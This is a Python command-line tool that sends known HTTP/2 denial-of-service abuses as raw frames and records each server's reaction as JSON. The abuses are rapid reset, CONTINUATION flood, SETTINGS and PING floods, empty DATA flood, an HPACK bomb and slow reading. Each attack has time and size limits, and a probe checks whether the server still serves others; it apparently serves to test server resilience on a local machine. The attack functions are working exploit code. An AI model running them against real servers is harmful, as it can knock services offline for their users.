#!/usr/bin/python3
"""Known HTTP/2 abuses, sent as raw frames, with a record of how the server took them.

Each attack opens its own connection to HOST:PORT, over TLS with ALPN h2
(tls=True) or over cleartext with prior knowledge (h2c), speaks the client
preface and a SETTINGS frame, acknowledges the server's SETTINGS and PINGs
as a well-behaved client would, and then misbehaves in one way:

    rapid_reset          open streams and cancel each at once (RST_STREAM)
    continuation_flood   HEADERS without END_HEADERS, then CONTINUATION after
                         CONTINUATION, never ending the header block
    settings_flood       SETTINGS frames, their ACKs left unread
    ping_flood           PING frames, their ACKs left unread
    empty_data_flood     one open request stream fed zero-length DATA frames
    hpack_bomb           a header of about 4 KB entered in the dynamic table
                         once, then referenced thousands of times (one byte
                         each) in the same header block
    slow_reader          streams opened with a 1-byte window that is never
                         updated, so every answer stays queued at the server

Every attack is bounded: it sends for at most `duration` seconds (and at most
a count or a byte budget), then reads for at most `linger` seconds whatever
the server still says, so one call takes a few seconds at most. It returns an
Outcome: whether a GOAWAY came and with which error code, whether the server
closed or reset the connection and when, the RST_STREAM codes, answers and
frames received, the bytes each side sent, and the time taken.

probe() makes one ordinary request with the h2 library's state machine, to
show that the server still answers other clients after an attack.

Command line:
    h2attack.py ATTACK HOST PORT [--tls] [--path P] [--duration S] [--linger S]
ATTACK is one of the names above with '-' for '_' (rapid-reset, ...), probe,
or all; it prints each Outcome as one JSON object a line.

Only /usr/bin/python3 with Debian's python3-h2 (and its hpack and hyperframe)
is needed. Use it against servers on this machine only.
"""
import argparse
import dataclasses
import json
import select
import socket
import ssl
import struct
import sys
import time

import h2.config
import h2.connection
import h2.errors
import h2.events
import h2.exceptions

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"

# Frame types and flags (RFC 9113, section 6).
DATA, HEADERS, PRIORITY, RST_STREAM, SETTINGS, PUSH_PROMISE, PING, GOAWAY, WINDOW_UPDATE, CONTINUATION = range(10)
FRAME_NAMES = ["DATA", "HEADERS", "PRIORITY", "RST_STREAM", "SETTINGS", "PUSH_PROMISE", "PING", "GOAWAY",
               "WINDOW_UPDATE", "CONTINUATION"]
END_STREAM = 0x1
ACK = 0x1
END_HEADERS = 0x4
# Settings identifiers.
HEADER_TABLE_SIZE, ENABLE_PUSH, MAX_CONCURRENT_STREAMS, INITIAL_WINDOW_SIZE, MAX_FRAME_SIZE, \
    MAX_HEADER_LIST_SIZE = range(1, 7)
DEFAULT_MAX_FRAME = 16384
CANCEL = int(h2.errors.ErrorCodes.CANCEL)


class H2ConnectError(Exception):
    """The attack could not start: no connection, no TLS, or no h2 from ALPN."""


def error_name(code):
    try:
        return h2.errors.ErrorCodes(code).name
    except ValueError:
        return "0x%x" % code


@dataclasses.dataclass
class Outcome:
    attack: str
    tls: bool
    goaway: bool = False              # the server sent a GOAWAY
    goaway_error: int = None          # its error code (0 is NO_ERROR)
    goaway_error_name: str = None
    goaway_last_stream: int = None
    goaway_debug: str = ""            # its additional debug data, if any
    goaway_after: float = None        # seconds from the start until we read the (first) GOAWAY;
    #                                   floods that leave the ACKs unread read it only after sending
    closed: bool = False              # the server ended the connection (EOF or reset)
    reset: bool = False               # ... with a TCP reset (or a broken pipe on our side)
    closed_after: float = None        # seconds from the start to that end
    send_blocked: bool = False        # our writes stalled: the server stopped reading
    bytes_sent: int = 0
    bytes_received: int = 0
    frames_sent: int = 0
    frames_received: dict = dataclasses.field(default_factory=dict)   # name -> count
    rst_received: int = 0
    rst_codes: dict = dataclasses.field(default_factory=dict)        # error name -> count
    responses: int = 0                # HEADERS frames from the server (answers, trailers)
    data_received: int = 0            # DATA payload bytes from the server
    elapsed: float = 0.0
    extra: dict = dataclasses.field(default_factory=dict)            # what the attack did
    notes: list = dataclasses.field(default_factory=list)

    def as_dict(self):
        return dataclasses.asdict(self)

    @property
    def rejected(self):
        """The server stopped the abuse: a GOAWAY with an error, or the connection ended."""
        return (self.goaway and self.goaway_error != 0) or self.closed


# ---------------------------------------------------------------- encoding

def frame(ftype, flags, stream_id, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes((ftype, flags)) + struct.pack(">I", stream_id) + payload


def settings_frame(pairs=(), ack=False):
    return frame(SETTINGS, ACK if ack else 0, 0, b"".join(struct.pack(">HI", k, v) for k, v in pairs))


def hpack_int(value, prefix_bits, first=0):
    """An HPACK integer with an N-bit prefix; `first` holds the bits above the prefix."""
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes((first | value,))
    out = bytearray((first | limit,))
    value -= limit
    while value >= 128:
        out.append((value & 0x7F) | 0x80)
        value >>= 7
    out.append(value)
    return bytes(out)


def hpack_str(s):
    b = s if isinstance(s, bytes) else s.encode()
    return hpack_int(len(b), 7) + b  # no Huffman coding


def literal(name, value, index_name=0, indexing=False):
    """A literal header field, without indexing (or with incremental indexing)."""
    if indexing:
        head = hpack_int(index_name, 6, 0x40)
    else:
        head = hpack_int(index_name, 4, 0x00)
    return head + (b"" if index_name else hpack_str(name)) + hpack_str(value)


def request_block(method, scheme, authority, path):
    """The pseudo-header fields of a request, from the static table and literals
    without indexing, so that the dynamic table stays empty."""
    out = bytearray()
    out += {"GET": b"\x82", "POST": b"\x83"}.get(method) or literal(b"", method, index_name=2)
    out += b"\x87" if scheme == "https" else b"\x86"
    out += b"\x84" if path == "/" else literal(b"", path, index_name=4)
    out += literal(b"", authority, index_name=1)
    return bytes(out)


def header_frames(stream_id, block, end_stream, max_frame=DEFAULT_MAX_FRAME):
    """A header block as HEADERS plus as many CONTINUATION frames as it needs."""
    chunks = [block[i:i + max_frame] for i in range(0, len(block), max_frame)] or [b""]
    out = []
    for i, chunk in enumerate(chunks):
        flags = END_HEADERS if i == len(chunks) - 1 else 0
        if i == 0:
            out.append(frame(HEADERS, flags | (END_STREAM if end_stream else 0), stream_id, chunk))
        else:
            out.append(frame(CONTINUATION, flags, stream_id, chunk))
    return out


# ---------------------------------------------------------------- connection

def connect(host, port, tls, connect_timeout=3.0, cafile=None):
    """A TCP connection to HOST:PORT, in TLS with ALPN h2 when TLS (the
    certificate checked against CAFILE only if one is given). Raises
    H2ConnectError when there is no connection or ALPN does not pick h2."""
    try:
        raw = socket.create_connection((host, port), timeout=connect_timeout)
    except OSError as e:
        raise H2ConnectError("connect to %s:%d: %s" % (host, port, e)) from e
    raw.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    if not tls:
        return raw
    ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    if cafile:
        ctx.load_verify_locations(cafile)
    else:
        ctx.check_hostname = False
        ctx.verify_mode = ssl.CERT_NONE
    ctx.set_alpn_protocols(["h2"])
    try:
        sock = ctx.wrap_socket(raw, server_hostname=host)
    except (OSError, ssl.SSLError) as e:
        raw.close()
        raise H2ConnectError("TLS handshake with %s:%d: %s" % (host, port, e)) from e
    proto = sock.selected_alpn_protocol()
    if proto != "h2":
        sock.close()
        raise H2ConnectError("ALPN with %s:%d gave %s, not h2" % (host, port, proto))
    return sock


def default_authority(host, port):
    return "[%s]:%d" % (host, port) if ":" in host else "%s:%d" % (host, port)


class Session:
    """One client connection that sends raw frames and notes what comes back."""

    def __init__(self, attack, host, port, tls, authority=None, settings=(), connect_timeout=3.0,
                 write_timeout=0.5, cafile=None):
        self.out = Outcome(attack=attack, tls=tls)
        self.scheme = "https" if tls else "http"
        self.authority = authority or default_authority(host, port)
        self.t0 = time.monotonic()
        self.buf = bytearray()
        self.sock = connect(host, port, tls, connect_timeout, cafile)
        # Writes that wait longer than this mean the server has stopped reading.
        self.sock.settimeout(write_timeout)
        self.send(PREFACE + settings_frame(settings), frames=1)
        # The server's preface is a SETTINGS frame, sent at once; anything
        # else (an HTTP/1.1 answer to the preface, silence) is no HTTP/2.
        self.pump(1.0, until=lambda o: "SETTINGS" in o.frames_received)
        if "SETTINGS" not in self.out.frames_received:
            head = bytes(self.buf[:40])
            self.sock.close()
            raise H2ConnectError("%s:%d is no HTTP/2 server: %s" % (
                host, port, "it answered %r" % head if head else
                "it closed the connection" if self.out.closed else "no SETTINGS within 1 s"))
        self.out.extra["setup_s"] = round(self.now(), 4)

    # -- sending
    def send(self, data, frames=1):
        """Writes DATA unless the connection is over or our writes stalled;
        False when nothing more can be sent."""
        if self.out.closed or self.out.send_blocked:
            return False
        try:
            self.sock.sendall(data)
        except socket.timeout:
            self.out.send_blocked = True
            self.note("writes stalled after %d bytes: the server stopped reading" % self.out.bytes_sent)
            return False
        except (BrokenPipeError, ConnectionResetError) as e:
            self.closed(reset=True, why="send: %s" % e.__class__.__name__)
            return False
        except (OSError, ssl.SSLError) as e:
            self.closed(reset=True, why="send: %s" % e)
            return False
        self.out.bytes_sent += len(data)
        self.out.frames_sent += frames
        return True

    # -- receiving
    def now(self):
        return time.monotonic() - self.t0

    def note(self, text):
        self.out.notes.append("%.3fs %s" % (self.now(), text))

    def closed(self, reset=False, why=""):
        if not self.out.closed:
            self.out.closed = True
            self.out.reset = reset
            self.out.closed_after = round(self.now(), 4)
            if why:
                self.note(why)

    def readable(self, timeout):
        if isinstance(self.sock, ssl.SSLSocket) and self.sock.pending():
            return True
        try:
            r, _, _ = select.select([self.sock], [], [], max(0.0, timeout))
        except (OSError, ValueError):
            return False
        return bool(r)

    def pump(self, timeout=0.0, until=None):
        """Reads and parses what the server sends for up to TIMEOUT seconds
        (with 0, what is there now), returning early once UNTIL (a predicate
        on the Outcome) holds or the connection is over."""
        end = time.monotonic() + timeout
        chunks = 0
        while not self.out.closed:
            left = end - time.monotonic()
            if left <= 0 and chunks >= 64:
                return  # a server that never stops talking must not hold us
            if not self.readable(max(0.0, left)):
                return
            try:
                chunk = self.sock.recv(262144)
            except (socket.timeout, ssl.SSLWantReadError):
                continue  # a TLS record still on its way
            except ConnectionResetError:
                self.closed(reset=True, why="recv: connection reset")
                return
            except (OSError, ssl.SSLError) as e:
                self.closed(reset=True, why="recv: %s" % e)
                return
            if not chunk:
                self.closed(why="recv: end of stream")
                return
            chunks += 1
            self.out.bytes_received += len(chunk)
            self.buf += chunk
            self.parse()
            if until is not None and until(self.out):
                return

    def parse(self):
        buf = self.buf
        pos = 0
        while len(buf) - pos >= 9:
            length = int.from_bytes(buf[pos:pos + 3], "big")
            if len(buf) - pos < 9 + length:
                break
            ftype, flags = buf[pos + 3], buf[pos + 4]
            sid = int.from_bytes(buf[pos + 5:pos + 9], "big") & 0x7FFFFFFF
            payload = bytes(buf[pos + 9:pos + 9 + length])
            pos += 9 + length
            self.on_frame(ftype, flags, sid, payload)
        del buf[:pos]

    def on_frame(self, ftype, flags, sid, payload):
        name = FRAME_NAMES[ftype] if ftype < len(FRAME_NAMES) else "0x%x" % ftype
        self.out.frames_received[name] = self.out.frames_received.get(name, 0) + 1
        if ftype == GOAWAY and len(payload) >= 8:
            last, code = struct.unpack(">II", payload[:8])
            if not self.out.goaway:
                self.out.goaway_after = round(self.now(), 4)
            self.out.goaway = True
            # A later GOAWAY with an error outranks a first, graceful one.
            if self.out.goaway_error in (None, 0):
                self.out.goaway_error = code
                self.out.goaway_error_name = error_name(code)
                self.out.goaway_debug = payload[8:200].decode("utf-8", "replace")
            self.out.goaway_last_stream = last & 0x7FFFFFFF
            self.note("GOAWAY %s last stream %d" % (error_name(code), last & 0x7FFFFFFF))
        elif ftype == RST_STREAM and len(payload) >= 4:
            code = struct.unpack(">I", payload[:4])[0]
            self.out.rst_received += 1
            n = error_name(code)
            self.out.rst_codes[n] = self.out.rst_codes.get(n, 0) + 1
        elif ftype == HEADERS:
            self.out.responses += 1
        elif ftype == DATA:
            self.out.data_received += len(payload)
        elif ftype == SETTINGS and not flags & ACK:
            self.send(settings_frame(ack=True))
            self.out.extra.setdefault("server_settings", {}).update(
                {str(k): v for k, v in (struct.unpack(">HI", payload[i:i + 6]) for i in range(0, len(payload) - 5, 6))})
        elif ftype == PING and not flags & ACK:
            self.send(frame(PING, ACK, 0, payload))

    def finish(self, linger):
        """Reads for up to LINGER seconds, or until the connection ends, and
        returns the Outcome."""
        end = time.monotonic() + linger
        while not self.out.closed and time.monotonic() < end:
            self.pump(timeout=end - time.monotonic(), until=lambda o: o.closed)
        try:
            self.sock.close()
        except OSError:
            pass
        self.out.elapsed = round(self.now(), 4)
        return self.out


def _flood(sess, make_batch, frames_per_batch, duration, max_frames, read_during):
    """Sends batches until DURATION, MAX_FRAMES, the end of the connection or
    stalled writes; reads between batches when READ_DURING."""
    end = time.monotonic() + duration
    sent = 0
    i = 0
    while sent < max_frames and time.monotonic() < end:
        if not sess.send(make_batch(i), frames=frames_per_batch):
            break
        sent += frames_per_batch
        i += 1
        if read_during:
            sess.pump(0.0)
        if sess.out.closed or (sess.out.goaway and sess.out.goaway_error):
            break
    return sent


# ---------------------------------------------------------------- attacks

def rapid_reset(host, port, tls=False, path="/", duration=2.0, linger=1.5, max_streams=200000, batch=100,
                **kw):
    """Opens stream after stream, each a complete GET cancelled by RST_STREAM
    (CANCEL) right behind its HEADERS, far past MAX_CONCURRENT_STREAMS."""
    s = Session("rapid_reset", host, port, tls, **kw)
    block = request_block("GET", s.scheme, s.authority, path)
    next_id = [1]

    def make(_i):
        out = bytearray()
        for _ in range(batch):
            sid = next_id[0]
            if sid > 0x7FFFFFFF:
                break
            out += frame(HEADERS, END_HEADERS | END_STREAM, sid, block)
            out += frame(RST_STREAM, 0, sid, struct.pack(">I", CANCEL))
            next_id[0] += 2
        return bytes(out)

    frames = _flood(s, make, 2 * batch, duration, 2 * max_streams, read_during=True)
    s.out.extra["streams_opened"] = frames // 2
    return s.finish(linger)


def continuation_flood(host, port, tls=False, path="/", duration=2.0, linger=1.5, frame_bytes=4096,
                       max_bytes=256 << 20, batch=16, **kw):
    """One HEADERS frame without END_HEADERS, then CONTINUATION frames that never
    end the block: each carries whole header fields of FRAME_BYTES (0: empty
    CONTINUATION frames) that would make the header list grow without bound."""
    s = Session("continuation_flood", host, port, tls, **kw)
    s.send(frame(HEADERS, END_STREAM, 1, request_block("GET", s.scheme, s.authority, path)))
    if frame_bytes > 0:
        field = literal(b"x-flood", b"a" * max(1, frame_bytes - 12))
        payload = field * max(1, frame_bytes // len(field))
    else:
        payload = b""
    one = frame(CONTINUATION, 0, 1, payload)
    chunk = one * batch
    max_frames = max(batch, max_bytes // max(len(one), 1))
    frames = _flood(s, lambda _i: chunk, batch, duration, max_frames, read_during=True)
    s.out.extra.update(continuation_frames=frames, header_bytes=frames * len(payload))
    return s.finish(linger)


def settings_flood(host, port, tls=False, duration=2.0, linger=1.5, max_frames=2000000, batch=500,
                   read_during=False, **kw):
    """SETTINGS frames (one setting each, the default initial window) as fast
    as they go, the ACK the server owes for each left unread."""
    s = Session("settings_flood", host, port, tls, **kw)
    chunk = settings_frame([(INITIAL_WINDOW_SIZE, 65535)]) * batch
    frames = _flood(s, lambda _i: chunk, batch, duration, max_frames, read_during)
    s.out.extra["settings_sent"] = frames
    return s.finish(linger)


def ping_flood(host, port, tls=False, duration=2.0, linger=1.5, max_frames=2000000, batch=500,
               read_during=False, **kw):
    """PING frames as fast as they go, the ACK the server owes for each left unread."""
    s = Session("ping_flood", host, port, tls, **kw)

    def make(i):
        return b"".join(frame(PING, 0, 0, struct.pack(">Q", i * batch + j)) for j in range(batch))

    frames = _flood(s, make, batch, duration, max_frames, read_during)
    s.out.extra["pings_sent"] = frames
    return s.finish(linger)


def empty_data_flood(host, port, tls=False, path="/", duration=2.0, linger=1.5, max_frames=5000000,
                     batch=1000, method="POST", **kw):
    """A request stream left open (HEADERS without END_STREAM) fed zero-length
    DATA frames without END_STREAM, which cost the server a frame each and
    move nothing."""
    s = Session("empty_data_flood", host, port, tls, **kw)
    block = request_block(method, s.scheme, s.authority, path) + literal(b"content-type", b"application/octet-stream")
    s.send(frame(HEADERS, END_HEADERS, 1, block))
    chunk = frame(DATA, 0, 1) * batch
    frames = _flood(s, lambda _i: chunk, batch, duration, max_frames, read_during=True)
    s.out.extra["empty_data_frames"] = frames
    return s.finish(linger)


def hpack_bomb(host, port, tls=False, path="/", duration=2.0, linger=1.5, value_bytes=4000, refs=16000,
               streams=4, **kw):
    """Enters one header of VALUE_BYTES into the dynamic table (it fits the
    default 4,096-byte table), then refers to it REFS times with one byte each:
    a header block of about REFS bytes that decodes to REFS x VALUE_BYTES
    (64 MB by default). Repeated on STREAMS streams, referring to the same
    entry."""
    s = Session("hpack_bomb", host, port, tls, **kw)
    end = time.monotonic() + duration
    pseudo = request_block("GET", s.scheme, s.authority, path)
    ref = bytes((0x80 | 62,))  # the newest entry of the dynamic table
    sent = 0
    for n in range(streams):
        if time.monotonic() >= end or s.out.closed or (s.out.goaway and s.out.goaway_error):
            break
        block = pseudo
        if n == 0:
            block += literal(b"x-bomb", b"b" * value_bytes, indexing=True)
        block += ref * refs
        fr = header_frames(2 * n + 1, block, end_stream=True)
        if not s.send(b"".join(fr), frames=len(fr)):
            break
        sent += 1
        s.pump(0.3)
    s.out.extra.update(streams_sent=sent, block_bytes=len(pseudo) + refs,
                       decoded_bytes_per_block=refs * (len("x-bomb") + value_bytes))
    return s.finish(linger)


def slow_reader(host, port, tls=False, path="/", duration=3.0, linger=0.5, streams=10, window=1,
                read_socket=True, **kw):
    """Announces an initial stream window of WINDOW bytes (1 by default), opens
    STREAMS GET requests for PATH and never sends WINDOW_UPDATE, for DURATION
    seconds; with read_socket=False it does not read the socket either."""
    s = Session("slow_reader", host, port, tls, settings=[(INITIAL_WINDOW_SIZE, window), (ENABLE_PUSH, 0)], **kw)
    block = request_block("GET", s.scheme, s.authority, path)
    s.send(b"".join(frame(HEADERS, END_HEADERS | END_STREAM, 2 * i + 1, block) for i in range(streams)),
           frames=streams)
    end = time.monotonic() + duration
    while time.monotonic() < end and not s.out.closed:
        if read_socket:
            s.pump(min(0.2, end - time.monotonic()), until=lambda o: o.closed)
        else:
            time.sleep(min(0.2, max(0.0, end - time.monotonic())))
    s.out.extra.update(streams=streams, window=window, held_s=round(min(s.now(), duration + 0.2), 3))
    return s.finish(linger)


ATTACKS = {
    "rapid_reset": rapid_reset,
    "continuation_flood": continuation_flood,
    "settings_flood": settings_flood,
    "ping_flood": ping_flood,
    "empty_data_flood": empty_data_flood,
    "hpack_bomb": hpack_bomb,
    "slow_reader": slow_reader,
}


# ---------------------------------------------------------------- probe

def probe(host, port, tls=False, path="/", timeout=3.0, authority=None, cafile=None):
    """One ordinary GET through the h2 library. Returns a dict with the status
    (None if no answer), the body's length, the seconds taken and an error."""
    t0 = time.monotonic()
    res = {"status": None, "body_bytes": 0, "elapsed": None, "error": None}
    try:
        sock = connect(host, port, tls, timeout, cafile)
    except H2ConnectError as e:
        res["error"] = str(e)
        return res
    scheme = "https" if tls else "http"
    conn = h2.connection.H2Connection(config=h2.config.H2Configuration(client_side=True, header_encoding="utf-8"))
    end = t0 + timeout
    try:
        sock.settimeout(max(0.1, end - time.monotonic()))
        conn.initiate_connection()
        conn.send_headers(1, [(":method", "GET"), (":scheme", scheme),
                              (":authority", authority or default_authority(host, port)), (":path", path)],
                          end_stream=True)
        sock.sendall(conn.data_to_send())
        done = False
        first = None
        while not done and time.monotonic() < end:
            sock.settimeout(max(0.05, end - time.monotonic()))
            try:
                data = sock.recv(65536)
            except socket.timeout:
                break
            if not data:
                res["error"] = "connection closed"
                break
            if first is None:
                first = data[:16]
                if first.startswith(b"HTTP/"):
                    res["error"] = "no HTTP/2: the server answered %r" % first
                    break
            for ev in conn.receive_data(data):
                if isinstance(ev, h2.events.ResponseReceived):
                    res["status"] = int(dict(ev.headers).get(":status", 0))
                elif isinstance(ev, h2.events.DataReceived):
                    res["body_bytes"] += len(ev.data)
                    conn.acknowledge_received_data(ev.flow_controlled_length, ev.stream_id)
                elif isinstance(ev, h2.events.StreamEnded):
                    done = True
                elif isinstance(ev, h2.events.StreamReset):
                    res["error"] = "RST_STREAM %s" % error_name(int(ev.error_code))
                    done = True
                elif isinstance(ev, h2.events.ConnectionTerminated):
                    res["error"] = "GOAWAY %s" % error_name(int(ev.error_code))
                    done = True
            out = conn.data_to_send()
            if out:
                sock.sendall(out)
        if not done and res["error"] is None:
            res["error"] = "no complete answer in %.1f s" % timeout
    except (OSError, ssl.SSLError, h2.exceptions.H2Error) as e:
        res["error"] = "%s: %s" % (e.__class__.__name__, e)
    finally:
        try:
            sock.close()
        except OSError:
            pass
    res["elapsed"] = round(time.monotonic() - t0, 4)
    return res


# ---------------------------------------------------------------- command line

def main(argv=None):
    ap = argparse.ArgumentParser(description="Send one known HTTP/2 abuse and print what happened (JSON).")
    ap.add_argument("attack", help="|".join(n.replace("_", "-") for n in ATTACKS) + "|probe|all")
    ap.add_argument("host")
    ap.add_argument("port", type=int)
    ap.add_argument("--tls", action="store_true", help="TLS with ALPN h2 (default: cleartext h2c, prior knowledge)")
    ap.add_argument("--path", default="/")
    ap.add_argument("--duration", type=float, help="seconds of sending (default: the attack's own, 2-3)")
    ap.add_argument("--linger", type=float, help="seconds of reading afterwards (default 1.5)")
    ap.add_argument("--cafile", help="verify the server's certificate against this file (default: no check)")
    args = ap.parse_args(argv)
    name = args.attack.replace("-", "_")
    if name not in ATTACKS and name not in ("probe", "all"):
        ap.error("unknown attack %r" % args.attack)
    names = list(ATTACKS) if name == "all" else [name]
    rc = 0
    for n in names:
        if n == "probe":
            res = probe(args.host, args.port, args.tls, args.path, cafile=args.cafile)
            print(json.dumps(dict(res, attack="probe")))
            rc = 1 if res["error"] else rc
            continue
        kw = {"path": args.path} if n not in ("settings_flood", "ping_flood") else {}
        if args.duration is not None:
            kw["duration"] = args.duration
        if args.linger is not None:
            kw["linger"] = args.linger
        if args.cafile:
            kw["cafile"] = args.cafile
        try:
            out = ATTACKS[n](args.host, args.port, args.tls, **kw)
            print(json.dumps(out.as_dict()), flush=True)
        except H2ConnectError as e:
            print(json.dumps({"attack": n, "error": str(e)}), flush=True)
            rc = 1
        if name == "all":
            print(json.dumps(dict(probe(args.host, args.port, args.tls, args.path, cafile=args.cafile),
                                  attack="probe after " + n)), flush=True)
    return rc


if __name__ == "__main__":
    sys.exit(main())
